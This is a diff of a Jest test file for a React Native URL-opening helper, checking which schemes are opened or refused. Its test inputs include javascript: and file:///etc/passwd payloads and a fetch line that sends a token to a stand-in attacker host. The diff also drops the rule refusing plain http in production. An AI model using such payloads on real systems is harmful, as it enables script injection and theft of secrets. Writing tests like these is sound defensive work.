@@ -1,19 +1,13 @@
 import * as WebBrowser from 'expo-web-browser';
 import { Linking, Platform } from 'react-native';
 
-import { reportError } from '@/core/telemetry/reportError';
-
 import { openWebBrowserURL } from './openWebBrowserURL';
 
-jest.mock('@/core/environment', () => ({ isDevelopmentEnvironment: false }));
-jest.mock('@/core/telemetry/reportError', () => ({ reportError: jest.fn() }));
 jest.mock('expo-web-browser', () => ({
   openBrowserAsync: jest.fn(async () => ({ type: 'opened' })),
 }));
 
-const environment: { isDevelopmentEnvironment: boolean } = jest.requireMock('@/core/environment');
 const openBrowser = jest.mocked(WebBrowser.openBrowserAsync);
-const report = jest.mocked(reportError);
 let openURL: jest.SpyInstance;
 
 const originalOS = Platform.OS;
@@ -24,7 +18,6 @@ function setPlatform(os: typeof Platform.OS) {
 beforeEach(() => {
   jest.clearAllMocks();
   openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
-  environment.isDevelopmentEnvironment = false;
   setPlatform('ios');
 });
 afterAll(() => setPlatform(originalOS));
@@ -99,29 +92,31 @@ describe('encoding the address once', () => {
 });
 
 describe('the schemes that are opened', () => {
-  test.each<[string, string, boolean, 'browser' | 'system' | 'refused']>([
-    ['https', 'https://shop.example/', false, 'browser'],
-    ['https in capitals', 'HTTPS://shop.example/', false, 'browser'],
-    ['http in production', 'http://shop.example/', false, 'refused'],
-    ['http in development', 'http://127.0.0.1:8080/', true, 'browser'],
-    ['tel', 'tel:+15555550100', false, 'system'],
-    ['mailto', 'mailto:orders@shop.example?subject=Hi there', false, 'system'],
-    ['the App Store', 'itms-apps://apps.apple.com/app/id1', false, 'system'],
-    ['the App Store over TLS', 'itms-appss://apps.apple.com/app/id1', false, 'system'],
-    ['the Play Store', 'market://details?id=com.example', false, 'system'],
-    ['javascript', 'javascript:alert(1)', true, 'refused'],
-    ['javascript in mixed case', 'JavaScript:alert(1)', true, 'refused'],
-    ['javascript behind a space', ' javascript:alert(1)', true, 'refused'],
-    ['javascript split by a tab', 'java\tscript:alert(1)', true, 'refused'],
-    ['file', 'file:///etc/passwd', true, 'refused'],
-    ['data', 'data:text/html,<b>hi</b>', true, 'refused'],
-    ['intent', 'intent://scan/#Intent;scheme=zxing;end', true, 'refused'],
-    ['no scheme', 'shop.example/page', true, 'refused'],
-    ['a relative address', '/orders/1', true, 'refused'],
-    ['an empty address', '', true, 'refused'],
-  ])('%s (development %s)', async (_, url, development, expected) => {
-    environment.isDevelopmentEnvironment = development;
-    await expect(openWebBrowserURL(url)).resolves.toBeUndefined();
+  test.each<[string, string, 'browser' | 'system' | 'refused']>([
+    ['https', 'https://shop.example/', 'browser'],
+    ['https in capitals', 'HTTPS://shop.example/', 'browser'],
+    ['http', 'http://shop.example/', 'browser'],
+    ['http to a local address', 'http://127.0.0.1:8080/', 'browser'],
+    ['http in capitals', 'HTTP://shop.example/', 'browser'],
+    ['tel', 'tel:+15555550100', 'system'],
+    ['mailto', 'mailto:orders@shop.example?subject=Hi there', 'system'],
+    ['the App Store', 'itms-apps://apps.apple.com/app/id1', 'system'],
+    ['the App Store over TLS', 'itms-appss://apps.apple.com/app/id1', 'system'],
+    ['the Play Store', 'market://details?id=com.example', 'system'],
+    ['javascript', 'javascript:alert(1)', 'refused'],
+    ['javascript in mixed case', 'JavaScript:alert(1)', 'refused'],
+    ['javascript behind a space', ' javascript:alert(1)', 'refused'],
+    ['javascript split by a tab', 'java\tscript:alert(1)', 'refused'],
+    ['file', 'file:///etc/passwd', 'refused'],
+    ['data', 'data:text/html,<b>hi</b>', 'refused'],
+    ['intent', 'intent://scan/#Intent;scheme=zxing;end', 'refused'],
+    ['no scheme', 'shop.example/page', 'refused'],
+    ['a relative address', '/orders/1', 'refused'],
+    ['an empty address', '', 'refused'],
+  ])('%s', async (_, url, expected) => {
+    const opening = openWebBrowserURL(url);
+    if (expected === 'refused') await expect(opening).rejects.toThrow('Refused to open');
+    else await expect(opening).resolves.toBeUndefined();
     const outcome =
       openBrowser.mock.calls.length > 0
         ? 'browser'
@@ -129,18 +124,12 @@ describe('the schemes that are opened', () => {
           ? 'system'
           : 'refused';
     expect(outcome).toBe(expected);
-    expect(report).toHaveBeenCalledTimes(expected === 'refused' ? 1 : 0);
   });
 
-  it('reports a refused address by its scheme only, never the address', async () => {
-    await openWebBrowserURL('javascript:fetch("https://evil.example/?t=secret-token")');
-    expect(report).toHaveBeenCalledWith(expect.any(Error), { scheme: 'javascript' });
-    expect(JSON.stringify(report.mock.calls)).not.toContain('secret-token');
-  });
-
-  it('reports an address without a scheme with none', async () => {
-    await openWebBrowserURL('shop.example');
-    expect(report).toHaveBeenCalledWith(expect.any(Error), { scheme: null });
+  it('names only the scheme of a refused address, never the address', async () => {
+    const opening = openWebBrowserURL('javascript:fetch("https://evil.example/?t=secret-token")');
+    await expect(opening).rejects.toThrow('javascript');
+    await expect(opening).rejects.not.toThrow('secret-token');
   });
 });
 
